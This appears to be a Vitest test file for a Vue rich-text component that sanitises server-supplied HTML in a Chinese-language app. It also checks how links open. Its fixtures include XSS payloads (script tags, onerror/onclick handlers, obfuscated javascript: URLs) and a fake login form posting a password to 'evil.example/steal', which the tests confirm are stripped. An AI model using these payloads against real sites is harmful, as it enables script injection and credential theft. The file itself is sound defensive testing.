// @vitest-environment jsdom
import { mount } from '@vue/test-utils'
import RichText from './rich-text.vue'
import { setOpenUrlBackend } from '@/platform/open-url'

function render(nodes: string | null | undefined) {
  return mount(RichText, { props: { nodes }, attachTo: document.body })
}

describe('rich-text', () => {
  const opened: string[] = []
  beforeEach(() => {
    opened.length = 0
    setOpenUrlBackend({ open: (url) => opened.push(url) })
  })
  afterEach(() => {
    setOpenUrlBackend(null)
    document.body.innerHTML = ''
  })

  it('renders the markup of the server text', () => {
    const wrapper = render(
      '<h3>用户协议</h3><p>第一条 <b>总则</b></p><img src="https://cdn.example.com/a.png" width="900">',
    )
    expect(wrapper.find('h3').text()).toBe('用户协议')
    expect(wrapper.find('p b').text()).toBe('总则')
    expect(wrapper.find('img').attributes('src')).toBe('https://cdn.example.com/a.png')
  })

  it.each([
    ['<p>正文</p><script>window.__ran = 1</script>', 'script'],
    ['<img src="x" onerror="window.__ran = 1"><p>正文</p>', '[onerror]'],
    ['<p onclick="window.__ran = 1">正文</p>', '[onclick]'],
    ['<a href="javascript:window.__ran = 1">正文</a>', 'a[href^="javascript"]'],
    ['<a href=" JaVaScRiPt:window.__ran = 1">正文</a>', 'a[href]'],
    ['<iframe src="javascript:1"></iframe><p>正文</p>', 'iframe'],
    ['<style>body { display: none }</style><p>正文</p>', 'style'],
    [
      '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form><p>正文</p>',
      'form, input, button',
    ],
    ['<textarea>x</textarea><select><option>1</option></select><p>正文</p>', 'textarea, select'],
    [
      '<img src="a.png" usemap="#m"><map name="m"><area href="#/pages/login/login" shape="rect" coords="0,0,9,9"></map><p>正文</p>',
      'map, area',
    ],
    ['<div style="position: fixed; inset: 0; color: red">正文</div>', '[style*="position"]'],
    ['<div style="position:sticky;top:0">正文</div>', '[style*="position"]'],
    ['<p style="POSITION: absolute">正文</p>', '[style]'],
    [
      '<svg style="position:fixed;inset:0;z-index:99999"><a href="https://evil.example/"><rect width="9" height="9"/></a></svg><p>正文</p>',
      '[style*="position"]',
    ],
    ['<svg><g style="position: absolute"><text>正文</text></g></svg>', '[style*="position"]'],
    ['<math style="position:fixed;inset:0"><mi>正文</mi></math>', '[style*="position"]'],
    ['<math><mrow style="POSITION:fixed"><mi>正文</mi></mrow></math>', '[style*="position"], [style*="POSITION"]'],
  ])('strips what could run or restyle the app from %s', (html, selector) => {
    const wrapper = render(html)
    expect(wrapper.find(selector).exists()).toBe(false)
    expect(wrapper.text()).toContain('正文')
    expect((window as unknown as { __ran?: number }).__ran).toBeUndefined()
  })

  it.each([null, undefined, ''])('shows nothing for a missing text (%s)', (nodes) => {
    expect(render(nodes).find('.rich-text').element.innerHTML).toBe('')
  })

  it.each([
    ['https://www.example.com/a', ['https://www.example.com/a']],
    ['http://www.example.com/b', ['http://www.example.com/b']],
    ['#/pages/login/login', []],
    ['/pages/login/login', []],
    ['tel://10086', []],
  ])('a tap on a link to %s opens %o and never leaves the app', async (href, expected) => {
    const wrapper = render(`<a href="${href}"><span>链接</span></a>`)
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    wrapper.find('span').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(opened).toEqual(expected)
  })

  it('keeps the rest of a style without its position', () => {
    const wrapper = render('<p style="position: fixed; color: red">正文</p>')
    expect(wrapper.find('p').attributes('style')).toBe('color: red;')
  })

  it.each(['a', 'area'])('cancels a tap on an %s that reaches the widget, and any submit', (tag) => {
    const wrapper = render('<p>正文</p>')
    const link = document.createElement(tag)
    link.setAttribute('href', '#/pages/login/login')
    wrapper.find('.rich-text').element.appendChild(link)
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    link.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    const submit = new Event('submit', { bubbles: true, cancelable: true })
    wrapper.find('p').element.dispatchEvent(submit)
    expect(submit.defaultPrevented).toBe(true)
    expect(opened).toEqual([])
  })
})
